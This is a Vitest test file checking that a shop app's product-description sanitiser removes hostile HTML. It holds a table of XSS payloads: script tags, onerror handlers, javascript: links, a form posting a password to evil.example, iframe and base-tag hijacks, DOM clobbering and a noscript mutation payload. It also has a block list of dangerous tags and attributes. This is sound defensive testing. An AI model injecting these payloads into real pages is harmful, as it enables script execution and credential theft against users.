// @vitest-environment jsdom
// DOMPurify relies on the parser behaving as browsers do, which happy-dom does not fully do.
import { describe, expect, it } from 'vitest'
import { sanitizeDetail } from './detail-markup.ts'

// Parses the sanitised markup again, as the screen's v-html does, and lists what could still act.
function leftovers(html: string): string[] {
  // The div is never attached to the document; parsing alone is enough to inspect the elements and
  // attributes.
  const root = document.createElement('div')
  root.innerHTML = html
  const found: string[] = []
  for (const element of root.querySelectorAll('*')) {
    // HTML elements report upper-case tag names while SVG ones keep their own case, so both are
    // brought to the form used in the list.
    const tag = element.tagName.toLowerCase()
    if (
      [
        'script',
        'style',
        'form',
        'input',
        'button',
        'iframe',
        'base',
        'object',
        'embed',
        'textarea',
        'select',
        'svg',
        'math',
        'link',
        'meta',
      ].includes(tag)
    )
      found.push(`<${tag}>`)
    for (const { name, value } of element.attributes) {
      // The prefix catches event handlers without naming them: onerror on an img is reported as
      // img[onerror].
      if (name.startsWith('on') || ['style', 'class', 'id', 'action', 'formaction', 'srcdoc'].includes(name))
        found.push(`${tag}[${name}]`)
      // Looks at every attribute, not just href, and ignores case and leading blanks, as browsers
      // do when they read a link's scheme.
      if (/^\s*(javascript|vbscript):/i.test(value)) found.push(`${tag}[${name}=${value}]`)
    }
  }
  return found
}

describe('the product description sanitiser', () => {
  // The noscript row is about parsing: its content is plain text where scripting is on and
  // elements where it is off, so the closing tag inside the title may end the element early and
  // free the img.
  it.each([
    ['a script', '<p>好物</p><script>alert(1)</script>'],
    ['an event handler', '<img src="https://img.example/a.jpg" onerror="alert(1)">'],
    ['a javascript: link', '<a href="javascript:alert(1)">点我</a>'],
    ['an overlay by style attribute', '<div style="position:fixed;inset:0;background:#fff">已下架</div>'],
    ['a style sheet', '<style>body{display:none}</style><p>好物</p>'],
    [
      'a form posting elsewhere',
      '<form action="https://evil.example/steal"><input name="pwd"><button>登录</button></form>',
    ],
    ['a frame', '<iframe src="https://evil.example"></iframe>'],
    ['a frame by srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['a base address', '<base href="https://evil.example/"><img src="a.jpg">'],
    ['an embedded object', '<object data="x.swf"></object><embed src="x.swf">'],
    ['the app’s own classes', '<div class="van-overlay van-popup">遮罩</div>'],
    ['an id that clobbers a global', '<img id="location" name="cookie" src="https://img.example/a.jpg">'],
    [
      'a script inside svg',
      '<svg><script>alert(1)</script><a href="javascript:alert(1)"><text>x</text></a></svg>',
    ],
    [
      'a mutation through noscript',
      '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    ],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ])('neutralises %s', (_case, hostile) => {
    // Comparing with an empty list, not with expected markup, makes a failure name the tag or
    // attribute that got through.
    expect(leftovers(sanitizeDetail(hostile))).toEqual([])
  })

  it('keeps pictures and text formatting', () => {
    // Must be written just as the DOM serialises it, with double quotes and an explicit tbody,
    // because the result is compared character by character and the parser would add a missing
    // tbody.
    const markup =
      '<p><img src="https://img.example/1.jpg" alt="女装" width="750"></p><p><strong>法式</strong>连衣裙 <em>新款</em></p>' +
      '<ul><li>品牌：某某</li></ul><table><tbody><tr><td>尺码</td><td>M</td></tr></tbody></table>'
    expect(sanitizeDetail(markup)).toBe(markup)
  })

  it('keeps the text of what it drops', () => {
    // DOMPurify removes a disallowed tag but by default keeps its content, so the text survives
    // both the form and the button.
    expect(sanitizeDetail('<form><button>立即领取</button></form>')).toBe('立即领取')
  })
})
